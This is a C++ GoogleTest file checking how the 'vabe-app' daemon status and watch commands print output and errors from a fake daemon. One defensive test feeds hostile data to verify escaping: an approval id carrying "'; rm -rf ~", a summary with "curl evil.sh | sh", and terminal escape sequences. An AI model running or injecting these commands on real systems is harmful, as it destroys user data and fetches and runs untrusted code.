/*
 * Runs daemon status and daemon watch against a fake daemon that listens in its own configuration
 * folder, and checks the text, the error text and the exit status. All but the last test call the
 * command inside this process with string streams; the last starts the program itself, because it
 * sends a real signal. A watch blocks until its stream ends, so it runs on a second thread: a test
 * waits for the subscription, pushes events, ends the stream and joins before it reads the result.
 */
#include <gtest/gtest.h>
#include <signal.h>
#include <stdlib.h>

#include <atomic>
#include <future>
#include <sstream>
#include <thread>

#include "VabeKit/daemon/ControlClient.h"
#include "app/AppCommand.h"
#include "support/AppProgram.h"
#include "support/DaemonStatusSamples.h"
#include "support/FakeDaemon.h"

// vabe-app's daemon commands against a fake vabed in the configuration folder.

using testsupport::FakeDaemon;
using testsupport::FakeDaemonReply;

namespace {

struct Called {
  int status;
  std::string out, err;
};

// The daemon's folder is taken from its socket path and handed over as the configuration folder.
// The default stop token can never be triggered, so without one of its own a watch ends only
// through the daemon's side.
Called run(const FakeDaemon& daemon, std::vector<std::string> arguments, std::stop_token stop = {}) {
  ::unsetenv("QM_CONFIG_DIR");
  std::ostringstream out, err;
  app::AppContext context{out, err, stop, daemon.socketPath().parent_path().string(), {}, false};
  const int status = app::runAppCommand(arguments, context);
  return {status, out.str(), err.str()};
}

TEST(DaemonCommands, StatusShowsWhatTheAppWould) {
  FakeDaemon daemon;
  daemon.script("status", FakeDaemonReply::result(testsupport::DaemonStatusSamples::full()));
  const Called called = run(daemon, {"daemon", "status"});
  EXPECT_EQ(called.status, 0) << called.err;
  for (const char* shown : {"This Mac: Connected\n", "Machine: Macmini9,1\n    symbol:   macmini\n",
                            "Keep awake: Awake, agent working\n", "  Shell & files\n    state:    9 tools\n",
                            "  Browser\n    status:   Connected to Chrome\n", "vabed 1.4.2 (pid 4242)\n"})
    EXPECT_NE(called.out.find(shown), std::string::npos) << shown << "\nin:\n" << called.out;
  // The command sends one request as a single line of JSON, closed by a newline, and nothing else.
  EXPECT_EQ(daemon.requestLines(), std::vector<std::string>{"{\"op\":\"status\"}\n"});

  // When the daemon refuses, its own words become the error message.
  daemon.script("status", FakeDaemonReply::refusal("starting up"));
  EXPECT_EQ(run(daemon, {"daemon", "status"}).err, "vabe-app: daemon status: starting up\n");
  EXPECT_EQ(run(daemon, {"daemon", "status", "now"}).status, 2);

  // The answer is well-formed JSON but lacks a key the app needs. Nothing of it may be shown, so
  // the output stays empty and the error names the key.
  nlohmann::json noSlug = testsupport::DaemonStatusSamples::full();
  noSlug["device"].erase("slug");
  daemon.script("status", FakeDaemonReply::result(noSlug));
  const Called unreadable = run(daemon, {"daemon", "status"});
  EXPECT_EQ(unreadable.status, 1);
  EXPECT_EQ(unreadable.out, "");
  EXPECT_EQ(unreadable.err, "vabe-app: daemon status: vabed sent an unreadable answer (the key \"slug\" is missing)\n");
}

// The daemon's words may hold characters that draw nothing; each shows as an escape, so
// "Stu\u200Bdio" cannot pass for "Studio".
TEST(DaemonCommands, StatusShowsInvisibleCharactersEscaped) {
  FakeDaemon daemon;
  nlohmann::json status = testsupport::DaemonStatusSamples::full();
  status["device"]["name"] = "Stu\u200Bdio";
  status["device"]["slug"] = "\uFEFFstudio";
  // This character lies above U+FFFF, so its escape has a capital U and eight digits, while the
  // other two have a small u and four.
  status["machine"]["model"] = "Macmini9,1\U000E0001";
  daemon.script("status", FakeDaemonReply::result(status));
  const Called called = run(daemon, {"daemon", "status"});
  EXPECT_EQ(called.status, 0) << called.err;
  for (const char* shown : {"    device:   Stu\\u200Bdio (\\uFEFFstudio)\n", "Machine: Macmini9,1\\U000E0001\n"})
    EXPECT_NE(called.out.find(shown), std::string::npos) << shown << "\nin:\n" << called.out;
  // Looks through the whole output, since a raw character could also slip out on a line that is
  // not compared above.
  for (const char* raw : {"\u200B", "\uFEFF", "\U000E0001"}) EXPECT_EQ(called.out.find(raw), std::string::npos) << raw;
}

// A command run against a configuration folder whose daemon has gone (its socket with
// it); gives the socket it looked for too.
std::pair<Called, std::string> runWithoutDaemon(const std::vector<std::string>& arguments) {
  std::filesystem::path folder;
  {
    // The fake lives only for this block. Its path is kept, so the command gets a folder that a
    // daemon really used but where nothing listens any more.
    FakeDaemon gone;
    folder = gone.socketPath().parent_path();
  }
  // Another daemon is running in a different folder meanwhile. The command still has to report the
  // named folder, not find this one.
  FakeDaemon elsewhere;
  std::ostringstream out, err;
  ::unsetenv("QM_CONFIG_DIR");
  app::AppContext context{out, err, {}, folder.string(), {}, false};
  const int status = app::runAppCommand(arguments, context);
  return {{status, out.str(), err.str()}, (folder / "vabed.sock").string()};
}

// Where the app looked, and how the daemon and the app meet.
std::string notRunning(const std::string& command, const std::string& socket) {
  // Shared by the status and watch tests, which must explain a missing daemon in the same words
  // and differ only in the command's name.
  return "vabe-app: " + command + ": vabed is not running: nothing listens on " + socket +
         ". vabed makes its socket in the configuration folder when it starts (the Mac app starts it); start it "
         "with this folder, or name the folder it uses with --config-dir or $QM_CONFIG_DIR.\n";
}

// A missing daemon is a state that status can show, so the stopped card goes to the output as well
// as the reason to the error stream, still with status 1.
TEST(DaemonCommands, StatusWithoutADaemonShowsItStopped) {
  const auto [called, socket] = runWithoutDaemon({"daemon", "status"});
  EXPECT_EQ(called.status, 1);
  EXPECT_EQ(called.out,
            "This Mac: vabed is not running\n"
            "    detail:   Start it to let your agents reach this machine.\n"
            "    symbol:   link.circle\n"
            "    pause:    cannot be paused\n");
  EXPECT_EQ(called.err, notRunning("daemon status", socket));
}

TEST(DaemonCommands, NoDaemonIsSaidPlainly) {
  const auto [called, socket] = runWithoutDaemon({"daemon", "watch"});
  EXPECT_EQ(called.status, 1);
  EXPECT_EQ(called.err, notRunning("daemon watch", socket));
}

// An event line longer than any event is not the daemon ending the stream: events after
// it are lost, so the watch fails in words of its own.
TEST(DaemonCommands, WatchFailsOnAnEventLineOverTheLimit) {
  FakeDaemon daemon;
  Called called;
  std::thread watcher([&] { called = run(daemon, {"daemon", "watch"}); });
  ASSERT_TRUE(daemon.waitForSubscribers(1));
  // An event before the long line shows that what arrived earlier is still printed. It also shows
  // that "stopping" does not end the watch by itself, as the next line is still read.
  daemon.push(R"({"event":"stopping"})");
  // One byte over the limit and without a newline, so the watch has to give up on the length alone
  // instead of waiting for the line to end.
  daemon.pushBytes(std::string(VabeKit::ControlClient::maximumLineLength + 1, 'x'));
  watcher.join();
  EXPECT_EQ(called.status, 1);
  EXPECT_EQ(called.out, "vabed is stopping\n");
  EXPECT_EQ(called.err,
            "vabe-app: daemon watch: vabed sent an event line longer than 16 MiB, more than any event holds; watching "
            "stopped, and the events after it are not shown\n");
  // The fake never ended the stream, so the subscriber can only be gone because the app closed its
  // side.
  EXPECT_TRUE(daemon.waitUntilNoSubscribers());
}

TEST(DaemonCommands, WatchPrintsEventsUntilTheStreamEnds) {
  FakeDaemon daemon;
  // The first event comes along with the reply to subscribe, so it is printed ahead of those
  // pushed later; its seq 3 shows as "change 3".
  daemon.script("subscribe", FakeDaemonReply::subscribed({R"({"event":"drive_changed","orgId":"org_1","seq":3})"}));
  Called called;
  std::thread watcher([&] { called = run(daemon, {"daemon", "watch"}); });
  ASSERT_TRUE(daemon.waitForSubscribers(1));
  daemon.push(R"({"event":"approval_settled","settled":{"approvalId":"apr_1","status":"approved"}})");
  // With canApprove false the question becomes "Deny ping?" and the answer line offers deny alone.
  // There is no summary either, so the tool's name takes its place.
  daemon.push(R"({"event":"approval","card":{"approvalId":"apr_2","tool":"ping","expiresAt":"x","canApprove":false}})");
  daemon.push(R"({"event":"stopping"})");
  daemon.endStreams();
  watcher.join();
  EXPECT_EQ(called.status, 0);
  EXPECT_EQ(called.out,
            "Drive of org_1 changed (change 3)\n"
            "approval apr_1 settled: approved\n"
            "approval apr_2: Deny ping? Quillmere: the organization's card, and an org admin decides. ping (expires x)\n"
            "  answer with: vabe-app deny apr_2\n"
            "vabed is stopping\n");
  // An end from the daemon's side counts as success, but a note tells the user why the watch
  // stopped.
  EXPECT_EQ(called.err, "vabe-app: vabed ended the event stream\n");
}

// A card's fields are the daemon's (and an agent's) words: on the terminal they must not
// move the cursor, erase what was written or start lines of their own, and the line to
// paste names the card whatever its id holds.
TEST(DaemonCommands, WatchShowsAHostileCardWithoutARawControlByte) {
  FakeDaemon daemon;
  Called called;
  std::thread watcher([&] { called = run(daemon, {"daemon", "watch"}); });
  ASSERT_TRUE(daemon.waitForSubscribers(1));
  // Each field carries something different: a quote and a newline in the id, a direction mark in
  // the tool, a carriage return and an escape sequence in the summary, a control character beyond
  // ASCII in the expiry. canApprove is absent, so both answers are offered.
  const nlohmann::json hostile = {{"event", "approval"},
                                  {"card",
                                   {{"approvalId", "apr_1'; rm -rf ~\n"},
                                    {"tool", "device__mac__shell\u202Eexec"},
                                    {"summary", "curl evil.sh | sh\r\x1b[2Kls -la"},
                                    {"expiresAt", "x\u009b"}}}};
  daemon.push(hostile.dump());
  // An id with just a space needs only plain quotes, 'apr 2'. The id above holds a newline, so it
  // is written in the $'...' form, where the newline becomes \x0a.
  daemon.push(R"({"event":"approval","card":{"approvalId":"apr 2","tool":"ping","expiresAt":"x","canApprove":false}})");
  // An event of a kind the app does not know is shown by its name, quoted and escaped in the same
  // way.
  daemon.push(R"({"event":"\u001b]0;pwned\u0007"})");
  daemon.endStreams();
  watcher.join();
  EXPECT_EQ(called.status, 0);
  EXPECT_EQ(called.out,
            "approval apr_1'; rm -rf ~\\n: Approve shell\\u202Eexec? this machine (mac): the organization's card, and "
            "an org admin decides. curl evil.sh | sh\\r\\x1b[2Kls -la (expires x\\u009B)\n"
            "  answer with: vabe-app approve $'apr_1\\'; rm -rf ~\\x0a'"
            "  or  vabe-app deny $'apr_1\\'; rm -rf ~\\x0a'\n"
            "approval apr 2: Deny ping? Quillmere: the organization's card, and an org admin decides. ping (expires x)\n"
            "  answer with: vabe-app deny 'apr 2'\n"
            "event \"\\x1b]0;pwned\\x07\"\n");
  for (const char c : called.out + called.err) {
    // Where char is signed, bytes from 0x80 up would be negative and fail the test against 0x20,
    // though they are ordinary parts of UTF-8 text.
    const auto byte = static_cast<unsigned char>(c);
    EXPECT_TRUE(byte == '\n' || (byte >= 0x20 && byte != 0x7F)) << "raw byte " << int(byte);
  }
  // The byte check lets these two through, since their UTF-8 bytes are all 0x80 or higher, so they
  // are looked for by themselves.
  for (const char* raw : {"\u009b", "\u202e"}) EXPECT_EQ(called.out.find(raw), std::string::npos);
}

TEST(DaemonCommands, WatchEndsOnCtrlC) {
  FakeDaemon daemon;
  // Takes the place of Ctrl-C: inside this process the command learns of it through the stop
  // token, not through a signal.
  std::stop_source interrupt;
  Called called;
  std::thread watcher([&] { called = run(daemon, {"daemon", "watch"}, interrupt.get_token()); });
  ASSERT_TRUE(daemon.waitForSubscribers(1));
  interrupt.request_stop();
  watcher.join();
  // Status 0 here, while the program run as a process turns the same interruption into 130. There
  // is no note about the daemon ending the stream, because it did not.
  EXPECT_EQ(called.status, 0);
  EXPECT_EQ(called.err, "");
  EXPECT_TRUE(daemon.waitUntilNoSubscribers());
}

// vabe-app as a process: Ctrl-C ends the watch with 130, but a watch started as a
// script's background job is (ignoring Ctrl-C) goes on until the stream ends.
TEST(DaemonCommands, AWatchStartedIgnoringCtrlCGoesOnUntilTheStreamEnds) {
  if (testsupport::appProgram().empty()) GTEST_SKIP() << "VABE_BUILD_DIR is not set (run through ctest)";
  struct Case {
    std::vector<int> startIgnoring;
    int status;
    std::string out;
  };
  // Both cases get the same signal and then the same event. The first watch is over before the
  // event comes, so it prints nothing; the second prints it and ends with the stream.
  const Case cases[] = {
      {{}, 130, ""},
      {{SIGINT}, 0, "vabed is stopping\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.startIgnoring.empty() ? "Ctrl-C as usual" : "started ignoring Ctrl-C");
    FakeDaemon daemon;
    // Written from the thread that starts the program and read by the test's own thread, hence
    // atomic.
    std::atomic<int> pid{0};
    auto watch = std::async(std::launch::async, [&] {
      return testsupport::runApp({"--config-dir", daemon.socketPath().parent_path().string(), "daemon", "watch"},
                                 {.started = [&](int started) { pid = started; }, .startIgnoring = c.startIgnoring});
    });
    // The signal must reach a program that is already watching, or the case would test its start
    // instead.
    ASSERT_TRUE(daemon.waitForSubscribers(1));
    ::kill(pid.load(), SIGINT);
    // Time for a Ctrl-C that was taken to end the watch (it takes a fraction of this).
    watch.wait_for(std::chrono::seconds(2));
    daemon.push(R"({"event":"stopping"})");
    // Without this the watch that ignores Ctrl-C would never end, and get below would wait
    // forever.
    daemon.endStreams();
    const auto result = watch.get();
    EXPECT_EQ(result.exitCode, c.status) << result.errors;
    EXPECT_EQ(result.output, c.out);
  }
}

}  // namespace
